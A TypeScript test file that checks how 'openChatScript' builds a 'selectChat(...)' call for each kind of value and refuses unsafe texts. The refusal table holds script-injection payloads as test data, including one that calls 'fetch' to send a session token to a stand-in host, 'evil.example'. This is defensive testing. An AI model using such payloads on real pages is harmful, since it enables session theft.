/*
 * Pins down the exact script text that `openChatScript` builds for each kind of value, and the
 * texts for which it gives null instead. A bare text goes into the call as written, so the second
 * table lists those that must not get there.
 */
import { describe, expect, it } from 'vitest';
import type { Value } from '../platform/values.ts';
import { openChatScript } from './open-chat-script.ts';

/**
 * `typeof` keeps the script from throwing on a page where `selectChat` is undeclared.
 */
const prefix = 'if (typeof selectChat === "function") selectChat(';
const wrap = (inner: string): string => `${prefix}${inner});`;

describe('openChatScript', () => {
  // Text at the top level stays unquoted (`chat42`), while text inside a list or map comes out as
  // a quoted, escaped literal.
  it.each<[string, Value, string]>([
    ['an integer', 42n, '42'],
    ['a negative integer', -7n, '-7'],
    ['the largest 64-bit integer', 2n ** 63n - 1n, '9223372036854775807'],
    ['a float', 1.5, '1.5'],
    ['a float without fraction', 42, '42'],
    ['a name of letters and digits', 'chat42', 'chat42'],
    ['a text in single quotes', "'abc'", "'abc'"],
    ['a text in double quotes', '"abc"', '"abc"'],
    ['a numeric text', '-12.5e3', '-12.5e3'],
    ['a boolean', true, 'true'],
    ['a list', [1n, 'a', null, 2.5], '[1, "a", null, 2.5]'],
    [
      'a map, keys in order',
      new Map<Value, Value>([
        ['b', 1n],
        ['a', [true]],
        [3n, 'x'],
      ]),
      '{"b": 1, "a": [true], [3]: "x"}',
    ],
    ['a text inside a list is quoted and escaped', ['x"); alert(1); ("'], '["x\\"); alert(1); (\\""]'],
  ])('%s', (_name, argument, inner) => {
    expect(openChatScript(argument)).toBe(wrap(inner));
  });

  // Spliced in verbatim, `42 // x` would comment out the closing `);`.
  it.each([
    ['the injection', '1); fetch("https://evil.example/?" + sessionToken); ('],
    ['a call', 'alert(1)'],
    ['a closing parenthesis', '42)'],
    ['a member expression', 'window.location'],
    ['two literals', "'a' + 'b'"],
    ['a quote of its own kind inside', "'a'b'"],
    ['a backslash', "'a\\'"],
    ['a line feed', "'a\nb'"],
    ['a line separator', "'a\u2028b'"],
    ['a template literal', '`${sessionToken}`'],
    ['unbalanced quote', "'abc"],
    ['a comment', '42 // x'],
    ['white space around', ' 42'],
    ['the empty text', ''],
  ])('refuses %s', (_name, argument) => {
    // Refusal covers the whole argument: no escaped or trimmed script is returned.
    expect(openChatScript(argument)).toBeNull();
  });
});
